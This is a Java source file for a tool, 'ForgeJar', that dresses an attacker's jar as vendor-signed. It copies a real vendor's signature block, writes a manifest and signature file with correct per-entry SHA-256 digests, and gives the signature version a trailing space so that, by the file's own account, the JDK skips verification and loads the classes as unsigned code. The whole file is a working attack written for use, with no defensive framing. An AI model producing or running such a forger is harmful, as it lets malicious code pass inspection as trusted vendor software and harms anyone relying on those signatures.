import java.io.InputStream;
import java.io.OutputStream;
import java.nio.charset.StandardCharsets;
import java.nio.file.Files;
import java.nio.file.Paths;
import java.security.MessageDigest;
import java.util.Base64;
import java.util.Enumeration;
import java.util.zip.ZipEntry;
import java.util.zip.ZipFile;
import java.util.zip.ZipOutputStream;

/**
 * java ForgeJar.java IN SIGNED OUT: writes OUT, the jar IN as an attacker without the vendor's key
 * dresses it: a manifest with a SHA-256 digest for every entry, a signature file whose digest of
 * the whole manifest and of each section is right, and the vendor's own signature block, copied
 * from the vendor-signed jar SIGNED, which holds the pinned certificate. Read from its bytes, OUT
 * looks signed by the vendor over every entry. But the signature file's version reads "1.0 ",
 * which the JDK takes for a version it does not know: it ignores the file without verifying
 * anything, and loads every class of OUT as unsigned code.
 */
public final class ForgeJar {
    private static String digest(byte[] bytes) throws Exception {
        return Base64.getEncoder().encodeToString(MessageDigest.getInstance("SHA-256").digest(bytes));
    }

    private static byte[] ascii(String text) {
        for (String line : text.split("\r\n")) {
            if (line.length() > 70) throw new IllegalArgumentException("line too long: " + line);
        }
        return text.getBytes(StandardCharsets.UTF_8);
    }

    private static void put(ZipOutputStream out, String name, byte[] bytes) throws Exception {
        out.putNextEntry(new ZipEntry(name));
        out.write(bytes);
        out.closeEntry();
    }

    public static void main(String[] args) throws Exception {
        byte[] block = null;
        String blockName = null;
        try (ZipFile signed = new ZipFile(args[1])) {
            for (Enumeration<? extends ZipEntry> e = signed.entries(); e.hasMoreElements();) {
                String name = e.nextElement().getName();
                if (name.startsWith("META-INF/") && name.matches("[^/]*/[^/]*\\.(EC|RSA|DSA)")) {
                    blockName = name;
                    try (InputStream bytes = signed.getInputStream(signed.getEntry(name))) {
                        block = bytes.readAllBytes();
                    }
                }
            }
        }
        if (block == null) throw new IllegalArgumentException(args[1] + " holds no signature block");
        String base = blockName.substring(0, blockName.lastIndexOf('.'));

        StringBuilder manifest = new StringBuilder("Manifest-Version: 1.0\r\nCreated-By: 17\r\n\r\n");
        StringBuilder sections = new StringBuilder();
        try (ZipFile in = new ZipFile(args[0]);
                OutputStream file = Files.newOutputStream(Paths.get(args[2]));
                ZipOutputStream out = new ZipOutputStream(file)) {
            java.util.List<Object[]> entries = new java.util.ArrayList<>();
            for (Enumeration<? extends ZipEntry> e = in.entries(); e.hasMoreElements();) {
                ZipEntry entry = e.nextElement();
                if (entry.getName().startsWith("META-INF/MANIFEST.MF")) continue;
                byte[] bytes;
                try (InputStream stream = in.getInputStream(entry)) {
                    bytes = stream.readAllBytes();
                }
                entries.add(new Object[] {entry.getName(), bytes});
                if (entry.isDirectory()) continue;
                String section = "Name: " + entry.getName() + "\r\nSHA-256-Digest: " + digest(bytes) + "\r\n\r\n";
                manifest.append(section);
                sections.append("Name: ").append(entry.getName()).append("\r\nSHA-256-Digest: ")
                        .append(digest(ascii(section))).append("\r\n\r\n");
            }
            byte[] manifestBytes = ascii(manifest.toString());
            String signatureFile = "Signature-Version: 1.0 \r\nSHA-256-Digest-Manifest: " + digest(manifestBytes)
                    + "\r\nCreated-By: 17\r\n\r\n" + sections;
            put(out, "META-INF/MANIFEST.MF", manifestBytes);
            put(out, base + ".SF", ascii(signatureFile));
            put(out, blockName, block);
            for (Object[] entry : entries) put(out, (String) entry[0], (byte[]) entry[1]);
        }
    }
}
